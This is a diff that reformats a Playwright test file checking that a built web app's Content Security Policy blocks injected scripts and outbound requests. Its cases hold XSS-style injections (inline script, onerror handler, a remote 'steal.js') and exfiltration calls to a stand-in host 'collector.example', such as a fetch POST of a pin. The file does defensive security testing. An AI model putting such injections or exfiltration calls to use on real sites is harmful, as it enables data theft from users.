@@ -13,7 +13,15 @@ const page0 = path.join(DIST, 'index.html');
 const built = existsSync(page0) && readFileSync(page0, 'utf8').includes('<template id="first-frame">');
 test.skip(!built, 'needs `npm run build`');
 
-const TYPES: Record<string, string> = { '.html': 'text/html', '.js': 'text/javascript', '.css': 'text/css', '.svg': 'image/svg+xml', '.png': 'image/png', '.woff2': 'font/woff2', '.webmanifest': 'application/manifest+json' };
+const TYPES: Record<string, string> = {
+  '.html': 'text/html',
+  '.js': 'text/javascript',
+  '.css': 'text/css',
+  '.svg': 'image/svg+xml',
+  '.png': 'image/png',
+  '.woff2': 'font/woff2',
+  '.webmanifest': 'application/manifest+json',
+};
 const FOREIGN = 'https://collector.example';
 let server: http.Server;
 let origin = '';
@@ -57,7 +65,9 @@ async function openBuiltPage(page: Page) {
 test('the built page starts with its own scripts and the drawn first frame, and nothing is refused', async ({ page }) => {
   const { violations } = await openBuiltPage(page);
   // The app takes over the drawn frame: its own script runs.
-  await expect.poll(() => page.getByTestId('menu-grid').evaluate((grid) => Object.keys(grid).some((k) => k.startsWith('__reactFiber')))).toBe(true);
+  await expect
+    .poll(() => page.getByTestId('menu-grid').evaluate((grid) => Object.keys(grid).some((k) => k.startsWith('__reactFiber'))))
+    .toBe(true);
   await page.getByRole('navigation', { name: 'Tabs' }).getByRole('button', { name: 'Inbox' }).click();
   await expect(page.getByRole('button', { name: 'Sign In' })).toBeVisible();
   expect(await violations()).toEqual([]);
@@ -65,19 +75,31 @@ test('the built page starts with its own scripts and the drawn first frame, and 
 
 test.describe('an injected script is refused', () => {
   const cases = [
-    { name: 'a script element', directive: 'script-src-elem', inject: () => {
+    {
+      name: 'a script element',
+      directive: 'script-src-elem',
+      inject: () => {
         const s = document.createElement('script');
         s.textContent = 'window.injected = true';
         document.body.append(s);
-      } },
-    { name: 'an event handler in markup', directive: 'script-src-attr', inject: () => {
+      },
+    },
+    {
+      name: 'an event handler in markup',
+      directive: 'script-src-attr',
+      inject: () => {
         document.body.insertAdjacentHTML('beforeend', '<img alt="" src="/missing.png" onerror="window.injected = true">');
-      } },
-    { name: 'a script from another host', directive: 'script-src-elem', inject: () => {
+      },
+    },
+    {
+      name: 'a script from another host',
+      directive: 'script-src-elem',
+      inject: () => {
         const s = document.createElement('script');
         s.src = 'https://collector.example/steal.js';
         document.body.append(s);
-      } },
+      },
+    },
   ];
   for (const { name, directive, inject } of cases) {
     test(name, async ({ page }) => {
@@ -92,9 +114,21 @@ test.describe('an injected script is refused', () => {
 
 test.describe('a request to a foreign host is refused', () => {
   const cases = [
-    { name: 'fetch', directive: 'connect-src', send: (to: string) => void fetch(`${to}/collect?pin=1`, { method: 'POST', body: 'x' }).catch(() => undefined) },
-    { name: 'a picture', directive: 'img-src', send: (to: string) => void document.body.append(Object.assign(new Image(), { src: `${to}/pixel.gif` })) },
-    { name: 'a frame', directive: 'frame-src', send: (to: string) => void document.body.append(Object.assign(document.createElement('iframe'), { src: `${to}/page` })) },
+    {
+      name: 'fetch',
+      directive: 'connect-src',
+      send: (to: string) => void fetch(`${to}/collect?pin=1`, { method: 'POST', body: 'x' }).catch(() => undefined),
+    },
+    {
+      name: 'a picture',
+      directive: 'img-src',
+      send: (to: string) => void document.body.append(Object.assign(new Image(), { src: `${to}/pixel.gif` })),
+    },
+    {
+      name: 'a frame',
+      directive: 'frame-src',
+      send: (to: string) => void document.body.append(Object.assign(document.createElement('iframe'), { src: `${to}/page` })),
+    },
     {
       name: 'a form post',
       directive: 'form-action',
@@ -109,7 +143,9 @@ test.describe('a request to a foreign host is refused', () => {
     test(name, async ({ page }) => {
       const { violations, reached } = await openBuiltPage(page);
       await page.evaluate(send, FOREIGN);
-      await expect.poll(async () => (await violations()).find((v) => v.directive === directive)?.blocked ?? null).toMatch(/^https:\/\/collector\.example/);
+      await expect
+        .poll(async () => (await violations()).find((v) => v.directive === directive)?.blocked ?? null)
+        .toMatch(/^https:\/\/collector\.example/);
       expect(reached).toEqual([]);
     });
   }
@@ -124,7 +160,15 @@ test("server HTML's own scripts run in the frame page, under that page's policy 
         addEventListener('message', (e) => resolve(e.data));
         const frame = Object.assign(document.createElement('iframe'), { src: '/html-frame.html' });
         frame.setAttribute('sandbox', 'allow-scripts allow-popups');
-        frame.addEventListener('load', () => frame.contentWindow!.postMessage({ bv: 'frame-document', html: '<p>Terms</p><script>parent.postMessage("ran", "*")</script>' }, '*'), { once: true });
+        frame.addEventListener(
+          'load',
+          () =>
+            frame.contentWindow!.postMessage(
+              { bv: 'frame-document', html: '<p>Terms</p><script>parent.postMessage("ran", "*")</script>' },
+              '*',
+            ),
+          { once: true },
+        );
         document.body.append(frame);
       }),
   );
